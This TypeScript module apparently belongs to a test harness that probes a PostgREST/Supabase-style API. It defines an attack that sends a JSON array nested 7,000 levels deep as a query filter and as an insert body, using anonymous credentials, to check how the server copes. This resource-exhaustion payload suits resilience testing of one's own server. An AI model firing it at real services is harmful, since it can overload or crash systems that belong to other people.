import type { Attack } from "./attack";
import { nestedArray } from "./payloads";
import { anonHeaders, postJson, request } from "./requests";

/** A JSON value nested 7,000 deep, as a filter on a JSON column and in an insert. */
export const nestedJson: Attack = {
  id: "1",
  name: "JSON nested 7,000 deep (filter + insert)",
  async run(server) {
    const nested = nestedArray(7000);
    const filter = await request(`${server.url}/rest/v1/subjects?select=id&unit_names=eq.${nested}`, { headers: anonHeaders(server) });
    const insert = await postJson(server, "/rest/v1/subjects", `{"unit_names":${nested}}`, { prefer: "return=minimal" });
    return {
      outcome: `filter ${filter.outcome} ×1, insert ${insert.outcome} ×1 (${(nested.length / 1000).toFixed(0)} KB)`,
      facts: { filter: filter.outcome, insert: insert.outcome, bytes: nested.length },
    };
  },
};
